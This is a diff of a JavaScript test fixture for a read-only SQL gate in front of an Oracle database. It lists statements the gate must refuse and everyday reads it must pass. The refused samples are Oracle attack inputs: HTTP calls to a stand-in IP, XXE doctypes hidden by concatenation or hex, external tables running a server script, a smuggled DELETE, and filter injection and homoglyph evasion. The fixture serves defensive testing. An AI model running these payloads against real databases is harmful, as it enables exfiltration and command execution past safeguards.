@@ -1,8 +1,17 @@
 // Statements the read-only gate refuses because they could act outside the database: one of each family,
-// quoted or with a schema, and the refusal's text that names what was found. Sent through run_sql and
-// atp_run_sql, none may reach the stand-in.
+// quoted, folded or with a schema, inline external tables, XML parsed from text the statement builds, a
+// display that pastes its filter into a query, and the refusal's text that names what was found. Sent
+// through run_sql and atp_run_sql, none may reach the stand-in; the everyday reads beside them must.
 const ONLY = "only SELECT (or WITH … SELECT) statements are allowed; ";
 const acts = (name) => `${ONLY}${name} can act outside the query`;
+const built = (parser, how) => `${ONLY}${parser} of a text built in the statement (${how}) can act outside the query`;
+const loads = (parser, loader) =>
+  `${ONLY}${parser} of a text that loads another document (${loader}) can act outside the query`;
+const pastes = (call) =>
+  `${ONLY}${call} pastes its arguments into a statement it runs: give no filter, the table by its plain name, ` +
+  "and anything else only as NULL or a plain text";
+const EXTERNAL = `${ONLY}an inline external table (\`EXTERNAL (…)\` or \`EXTERNAL MODIFY\`) reads server files or URLs`;
+const SLASH = "only one statement per call — remove the `/` line";
 
 export const OUTSIDE_CALLS = [
   ["select httpuritype('http://198.51.100.1/x').getclob() from dual", acts("HTTPURITYPE")],
@@ -17,5 +26,44 @@ export const OUTSIDE_CALLS = [
   ["select dbms_lock.sleep(5) from dual", acts("DBMS_LOCK")],
   ["select dbms_lob.getlength(bfilename('DATA_PUMP_DIR', 'x.log')) from dual", acts("BFILENAME")],
   ["select * from employees@remote_db", `${ONLY}a database link (\`@\`) reads another database`],
-  ["select 1 from dual\u2028/\u2028delete from t", "only one statement per call — remove the `/` line"],
+  ["select 1 from dual\u2028/\u2028delete from t", SLASH],
+  ["select 1 from dual\f/\fdelete from t", SLASH],
+  ["select 1 from dual\v/\vdelete from t", SLASH],
+  // inline external tables: a server file, an https location, a program run on the server
+  ["select * from external ((a varchar2(99)) type oracle_loader default directory data_pump_dir " +
+    "location ('x.log')) x", EXTERNAL],
+  ["select * from external ((a varchar2(4000)) type oracle_bigdata access parameters " +
+    "(com.oracle.bigdata.fileformat=csv) location ('https://198.51.100.1/x.csv')) x", EXTERNAL],
+  ["select * from external ((a varchar2(99)) type oracle_loader default directory d access parameters " +
+    "(records delimited by newline preprocessor d:'run.sh') location ('x')) x", EXTERNAL],
+  // a document type assembled outside one literal, and a stylesheet that loads a URL
+  ["select xmltype('<!DO'||chr(67)||'TYPE r SYSTEM \"http://198.51.100.1/\"><r/>') from dual", built("XMLTYPE", "||")],
+  ["select xmltype(replace('<!DOCXTYPE r SYSTEM \"http://198.51.100.1/\"><r/>', 'X')) from dual",
+    built("XMLTYPE", "REPLACE")],
+  ["select xmltype(utl_raw.cast_to_varchar2('3C21444F43545950452072205359535445')) from dual",
+    built("XMLTYPE", "a hex string")],
+  ["select xmltransform(xmltype('<r/>'), xmltype('<xsl:stylesheet version=\"1.0\" " +
+    "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:template match=\"/\">" +
+    "<xsl:copy-of select=\"document(''http://198.51.100.1/'')\"/></xsl:template></xsl:stylesheet>')) from dual",
+    loads("XMLTRANSFORM", "document()")],
+  // a query given as text, web services, a display's filter, names that fold to listed ones
+  ["select dbms_sqlhash.gethash('select 1 from dual', 2) from dual", acts("DBMS_SQLHASH")],
+  ["select dbms_vector.utl_to_embedding('x', json('{\"provider\":\"ocigenai\"}')) from dual", acts("DBMS_VECTOR")],
+  ["select * from dbms_vector_chain.utl_to_chunks('x')", acts("DBMS_VECTOR_CHAIN")],
+  ["select * from table(dbms_xplan.display('plan_table', null, 'ALL', " +
+    "'1=1 and utl_' || 'http.request(''http://198.51.100.1/'') is not null'))", pastes("DBMS_XPLAN.DISPLAY")],
+  ["select httpurıtype('http://198.51.100.1/').getclob() from dual", acts("HTTPURITYPE")],
+  ["select dbmſ_pipe.receive_message('p') from dual", acts("DBMS_PIPE")],
+  ["select 1q'[x']', utl_http.request('http://198.51.100.1/') from dual", acts("UTL_HTTP")],
+  ["select apex_mail.send('a@example.com', 'b@example.com', 'hi') from dual", acts("APEX_MAIL")],
+  ["select s.nextval from dual", `${ONLY}a sequence's NEXTVAL changes state that no rollback undoes (CURRVAL reads)`],
+];
+
+// Reads the gate passes: a dictionary view, columns named like what it refuses, a plain plan display, an
+// "@" in a literal and in a comment. The stand-in may not know them; they reach it all the same.
+export const EVERYDAY_READS = [
+  "select application_id, application_name from apex_applications",
+  "select 1 as external_id, 2 as job, 3 as \"LOCK\", 4 as \"FILE\" from dual",
+  "select * from table(dbms_xplan.display_cursor(null, null, 'ALLSTATS LAST'))",
+  "select 'a@example.com' as mail from dual -- user@host",
 ];
